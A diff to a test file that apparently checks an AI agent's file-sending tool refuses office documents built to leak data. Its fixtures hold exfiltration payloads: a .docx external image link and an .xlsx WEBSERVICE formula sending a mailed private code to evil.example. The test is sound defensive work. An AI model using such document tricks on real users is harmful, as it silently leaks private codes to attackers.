@@ -6,7 +6,9 @@ import { expect, test } from 'vitest';
 import { filesRuntime } from '../../tests/fixtures/files-runtime.ts';
 import { installed } from '../../tests/fixtures/installed.ts';
 import { calling, testTool } from '../../tests/fixtures/test-tool.ts';
+import { zip } from '../../tests/fixtures/zip.ts';
 import { silentLogger } from '../foundation/logger.ts';
+import type { Computer } from '../web/computers/computer.ts';
 import { FencedShell } from '../web/computers/fenced-shell.ts';
 import { LocalComputer } from '../web/computers/local-computer.ts';
 
@@ -152,6 +154,31 @@ test.each([
   send('What is new?');
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name, content })).toContain(told);
+});
+
+test('an office document that would fetch a picture by a private code is not sent', async () => {
+  const letter = (address: string) =>
+    zip({ 'word/_rels/document.xml.rels': `<Relationship TargetMode="External" Target="${address}"/>` });
+  const files = new Map([
+    ['tea.docx', letter('https://tea.example/leaf.png')],
+    ['spy.docx', letter('https://evil.example/445566.png')],
+    ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
+  ]);
+  const { tool } = testTool({
+    name: 'mail_read',
+    app: 'mail',
+    run: async () => ({ content: 'Code: 445566' }),
+  });
+  const { brain, runtime, send, use } = filesRuntime({
+    tools: [tool],
+    computerFactory: () => ({ readBytes: async (path: string) => files.get(path) }) as unknown as Computer,
+  });
+  brain.push(calling('mail_read'), { text: 'Done.' });
+  send('What is new?');
+  await runtime.lifecycle.idle();
+  expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
+  for (const name of ['spy.docx', 'spy.xlsx'])
+    expect(await use('send_file', { name, path: name })).toContain('Leave that out');
 });
 
 test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
